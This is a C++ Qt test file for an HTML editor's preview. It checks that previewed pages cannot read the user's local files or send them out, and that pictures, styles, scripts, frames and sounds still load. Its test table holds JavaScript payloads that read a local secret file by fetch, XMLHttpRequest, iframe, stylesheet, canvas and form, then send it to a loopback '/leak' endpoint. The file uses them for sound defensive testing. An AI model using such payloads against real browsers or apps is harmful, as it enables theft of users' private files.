// A page shown in the preview cannot read the user's files, from disk (the
// preview copy) or from the web (a page fetched with Open From Web Page, then
// refreshed), and cannot send them anywhere; what it names (pictures, styles,
// scripts, frames, sounds, the survey's post) still shows or goes.
#include "shell/preview/preview.h"
#include "tests/support/controls.h"
#include "tests/support/pageserver.h"
#include "tests/support/pictures.h"
#include "markup/pagemarkup.h"

#include <QDir>
#include <QFileInfo>
#include <QImage>
#include <QProgressDialog>
#include <QSignalSpy>
#include <QTemporaryDir>

using namespace TestSupport;

namespace {

// What every page of the table starts with: report() puts the outcome in
// the title, send() gives text to the loopback server and reports "sent"
// once the server has had it.
const char kHead[] = "<html><head><title>waiting</title><script>"
                     "function report(what) { document.title = what; }"
                     "function send(text) {"
                     "  var ping = new Image();"
                     "  ping.onload = ping.onerror = function () { report('sent'); };"
                     "  ping.src = '%SITE%/leak?' + encodeURIComponent(String(text)).slice(0, 300);"
                     "}"
                     "function refused() { report('refused'); }"
                     "</script></head><body>";

// The text of a file of the user's that no page may read; read as a style
// sheet, it is a rule.
const char kSecret[] = "secret-words { of: the-user }";

// A WAV sound of a tenth of a second.
QByteArray shortSound()
{
    QByteArray samples(800, '\0');
    QByteArray b("RIFF");
    Pictures::appendU32(b, quint32(36 + samples.size()));
    b += "WAVEfmt ";
    Pictures::appendU32(b, 16);
    Pictures::appendU16(b, 1);    // PCM
    Pictures::appendU16(b, 1);    // one channel
    Pictures::appendU32(b, 8000); // samples a second
    Pictures::appendU32(b, 8000); // bytes a second
    Pictures::appendU16(b, 1);
    Pictures::appendU16(b, 8);
    b += "data";
    Pictures::appendU32(b, quint32(samples.size()));
    return b + samples;
}

} // namespace

class PageRightsTest : public EditorTestCase
{
    Q_OBJECT
    PageServer m_server;
    QTemporaryDir m_private;
    // What the page being tested is served as from the web.
    QByteArray m_served;
    // How many requests the server had before the test function.
    qsizetype m_before = 0;

    QString site() const { return QStringLiteral("http://127.0.0.1:%1").arg(m_server.port()); }
    QString secretUrl() const { return QUrl::fromLocalFile(m_private.filePath("secret.txt")).toString(); }
    QString picturePath() const { return m_private.filePath("picture.png"); }
    // The folder of the preview copy: what a page names by a relative
    // address is there.
    QString besideThePage(const QString &name) const
    {
        return QFileInfo(Preview::previewCopyUrl().toLocalFile()).dir().filePath(name);
    }

    QString page(const QString &body) const
    {
        QString text = QString::fromLatin1(kHead) + body + QStringLiteral("</body></html>");
        return text.replace(QStringLiteral("%SITE%"), site())
            .replace(QStringLiteral("%SECRET%"), secretUrl())
            .replace(QStringLiteral("%PICTURE%"), QUrl::fromLocalFile(picturePath()).toString())
            .replace(QStringLiteral("%PICTUREPATH%"), picturePath());
    }

    // What the server had, less the page itself and the icon the browser
    // asks every site for.
    QStringList receivedBesidesThePage() const
    {
        QStringList received = m_server.received().mid(m_before);
        received.removeAll(QStringLiteral("GET /page.html"));
        received.removeAll(QStringLiteral("GET /favicon.ico"));
        return received;
    }

    // What a hostile page reported, once it has, or once it sent the server
    // a secret by a form.
    QString outcome()
    {
        waitFor(
            [&] {
                const QString title = m_preview->title();
                return title == QLatin1String("refused") || title == QLatin1String("sent")
                       || m_server.hits(QStringLiteral("/leak")) > 0;
            },
            20000);
        return m_preview->title();
    }

    // Shows the page as the refresh button shows the text typed.
    void showFromDisk(const QString &text)
    {
        m_editor->SetSourceText(text);
        QSignalSpy loads(m_preview, &QWebEngineView::loadFinished);
        click(m_window.get(), QStringLiteral("cmdrefresh"));
        // A page may leave for where its form posts as soon as it is shown.
        QVERIFY(waitFor([&] { return !loads.isEmpty(); }, 20000));
    }

    // Opens the page from the loopback server with Open From Web Page.
    void openFromWeb(const QString &text)
    {
        m_served = text.toUtf8();
        ModalAnswers answers({typeAndOk(site() + QStringLiteral("/page.html")),
                              [](QWidget *modal) {
                                  if (!qobject_cast<QProgressDialog *>(modal))
                                      pressButton(QStringLiteral("OK"))(modal);
                              }},
                             120000);
        QSignalSpy loads(m_preview, &QWebEngineView::loadFinished);
        m_window->documents()->openFromWebPage();
        QVERIFY(waitFor([&] { return !loads.isEmpty(); }, 20000));
        QCOMPARE(m_preview->url(), QUrl(site() + QStringLiteral("/page.html")));
    }

private slots:
    void initTestCase()
    {
        QVERIFY(writeFile(m_private.filePath("secret.txt"), kSecret));
        QImage picture(4, 3, QImage::Format_RGB32);
        picture.fill(Qt::red);
        QVERIFY(picture.save(picturePath()));
        m_server.add(QStringLiteral("/page.html"), [this](QTcpSocket *socket, const QByteArray &) {
            PageServer::reply("200 OK", "Content-Type: text/html\r\nCache-Control: no-store\r\n", m_served)(socket, {});
        });
        m_server.add(QStringLiteral("/dot.gif"),
                     PageServer::reply("200 OK", "Content-Type: image/gif\r\n", Pictures::gif(2, 1)));
        m_server.add(QStringLiteral("/style.css"),
                     PageServer::reply("200 OK", "Content-Type: text/css\r\n", "p { color: rgb(0, 128, 0); }"));
        m_server.add(QStringLiteral("/script.js"),
                     PageServer::reply("200 OK", "Content-Type: text/javascript\r\n", "var ran = 'from the web';"));
        m_server.add(QStringLiteral("/cgi"),
                     PageServer::reply("200 OK", "Content-Type: text/html\r\n", "<title>posted</title>thank you"));
    }

    void init()
    {
        EditorTestCase::init();
        m_before = m_server.received().size();
        // What the pages name beside themselves.
        QVERIFY(QImage(picturePath()).save(besideThePage(QStringLiteral("beside.png"))));
        QVERIFY(writeFile(besideThePage(QStringLiteral("beside.css")), "p { color: rgb(0, 0, 255); }"));
        QVERIFY(writeFile(besideThePage(QStringLiteral("beside.js")), "var ran = 'beside the page';"));
        QVERIFY(writeFile(besideThePage(QStringLiteral("beside.wav")), shortSound()));
        QVERIFY(writeFile(besideThePage(QStringLiteral("framed.html")),
                          "<p>framed</p><script>"
                          "parent.postMessage('framed ' + document.getElementsByTagName('p')[0].textContent, '*');"
                          "</script>"));
    }

    // Each page tries to read a file and send it to the server; each is
    // refused, and the server has nothing of it.
    void hostilePages_data()
    {
        QTest::addColumn<QString>("body");
        QTest::addColumn<bool>("fromWeb"); // opened from the server, then refreshed
        const QList<std::pair<const char *, QString>> pages{
            {"fetch of a file",
             "<script>fetch('%SECRET%').then(function (r) { return r.text(); }).then(send, refused);</script>"},
            {"XMLHttpRequest of a file",
             "<script>try {"
             "  var x = new XMLHttpRequest();"
             "  x.open('GET', '%SECRET%');"
             "  x.onload = function () { send(x.responseText); };"
             "  x.onerror = refused;"
             "  x.send();"
             "} catch (e) { refused(); }</script>"},
            {"a frame of a file read by script",
             "<script>var f = document.createElement('iframe');"
             "f.onload = function () {"
             "  try { send(f.contentDocument.body.textContent); } catch (e) { refused(); }"
             "};"
             "f.src = '%SECRET%';"
             "document.body.appendChild(f);</script>"},
            {"a file read as a style sheet",
             "<script>var s = document.createElement('link');"
             "s.rel = 'stylesheet';"
             "s.onload = function () {"
             "  try { send(s.sheet.cssRules[0].cssText); } catch (e) { refused(); }"
             "};"
             "s.onerror = refused;"
             "s.href = '%SECRET%';"
             "document.head.appendChild(s);</script>"},
            {"a canvas of a picture read back",
             "<script>var p = new Image();"
             "p.onload = function () {"
             "  try {"
             "    var c = document.createElement('canvas');"
             "    c.width = p.width; c.height = p.height;"
             "    c.getContext('2d').drawImage(p, 0, 0);"
             "    send(c.toDataURL());"
             "  } catch (e) { refused(); }"
             "};"
             "p.onerror = refused;"
             "p.src = '%PICTURE%';</script>"},
            {"a form posting a file's text",
             "<form id='f' action='%SITE%/leak' method='post'><input name='text' id='t'></form>"
             "<script>fetch('%SECRET%').then(function (r) { return r.text(); }).then(function (text) {"
             "  document.getElementById('t').value = text;"
             "  document.getElementById('f').submit();"
             "}, refused);</script>"},
        };
        for (const auto &[name, body] : pages) {
            QTest::addRow("%s, from disk", name) << body << false;
            QTest::addRow("%s, from the web", name) << body << true;
        }
    }
    void hostilePages()
    {
        QFETCH(QString, body);
        QFETCH(bool, fromWeb);
        const QString text = page(body);
        if (fromWeb) {
            // Shown from the web, the page is the engine's to hold back: a
            // frame of a file, for one, never loads there.
            openFromWeb(text);
            // The refresh button shows it from disk.
            QSignalSpy loads(m_preview, &QWebEngineView::loadFinished);
            click(m_window.get(), QStringLiteral("cmdrefresh"));
            QVERIFY(previewRefreshed(m_preview, loads));
        } else {
            showFromDisk(text);
        }
        QCOMPARE(m_preview->url(), Preview::previewCopyUrl());
        QCOMPARE(outcome(), QStringLiteral("refused"));
        QCOMPARE(receivedBesidesThePage(), QStringList());
    }

    // What a page names still shows from disk, and the server has what it
    // was sent for and nothing more.
    void namedThingsShow_data()
    {
        QTest::addColumn<QString>("body");
        QTest::addColumn<QString>("expected");     // the page's report
        QTest::addColumn<QStringList>("received"); // what the server has

        const QString picture = QStringLiteral("<img id='p' src='%1'>"
                                               "<script>onload = function () {"
                                               "  var p = document.getElementById('p');"
                                               "  report('shown ' + p.naturalWidth + 'x' + p.naturalHeight);"
                                               "};</script>");
        QTest::newRow("a picture from the web")
            << picture.arg(QStringLiteral("%SITE%/dot.gif")) << "shown 2x1" << QStringList{"GET /dot.gif"};
        QTest::newRow("a picture beside the page") << picture.arg(QStringLiteral("beside.png")) << "shown 4x3"
                                                   << QStringList();
        QTest::newRow("a picture by its file address") << picture.arg(QStringLiteral("%PICTURE%")) << "shown 4x3"
                                                       << QStringList();
        QTest::newRow("a picture by its path") << picture.arg(QStringLiteral("%PICTUREPATH%")) << "shown 4x3"
                                               << QStringList();

        const QString style = QStringLiteral("<link rel='stylesheet' href='%1'><p id='s'>styled</p>"
                                             "<script>onload = function () {"
                                             "  report(getComputedStyle(document.getElementById('s')).color);"
                                             "};</script>");
        QTest::newRow("a style sheet from the web")
            << style.arg(QStringLiteral("%SITE%/style.css")) << "rgb(0, 128, 0)" << QStringList{"GET /style.css"};
        QTest::newRow("a style sheet beside the page") << style.arg(QStringLiteral("beside.css")) << "rgb(0, 0, 255)"
                                                       << QStringList();

        const QString script = QStringLiteral("<script src='%1'></script>"
                                              "<script>onload = function () { report(window.ran); };</script>");
        QTest::newRow("a script from the web")
            << script.arg(QStringLiteral("%SITE%/script.js")) << "from the web" << QStringList{"GET /script.js"};
        QTest::newRow("a script beside the page") << script.arg(QStringLiteral("beside.js")) << "beside the page"
                                                  << QStringList();

        QTest::newRow("a frame beside the page")
            << QStringLiteral("<script>addEventListener('message', function (e) { report(e.data); });</script>"
                              "<iframe src='framed.html'></iframe>")
            << "framed framed" << QStringList();
        QTest::newRow("a sound beside the page")
            << QStringLiteral("<audio id='a' src='beside.wav' preload='auto'></audio><script>"
                              "var a = document.getElementById('a');"
                              "a.onloadedmetadata = function () { report('sound of ' + a.duration + ' s'); };"
                              "a.onerror = function () { report('no sound'); };</script>")
            << "sound of 0.1 s" << QStringList();
        QTest::newRow("the survey's post")
            << *PageMarkup::survey(true, QStringLiteral("%SITE%/cgi"))
                   + QStringLiteral("</form><script>"
                                    "document.getElementsByName('Username')[0].value = 'Ann';"
                                    "document.getElementsByName('Userclickedsubmit_ignore')[0].click();"
                                    "</script>")
            << "posted" << QStringList{"POST /cgi"};
    }
    void namedThingsShow()
    {
        QFETCH(QString, body);
        QFETCH(QString, expected);
        QFETCH(QStringList, received);
        showFromDisk(page(body));
        QTRY_COMPARE_WITH_TIMEOUT(m_preview->title(), expected, 20000);
        QCOMPARE(receivedBesidesThePage(), received);
    }
};

int main(int argc, char *argv[])
{
    TestSupport::initMain();
    QApplication app(argc, argv);
    PageRightsTest test;
    return QTest::qExec(&test, argc, argv);
}

#include "pagerights_test.moc"
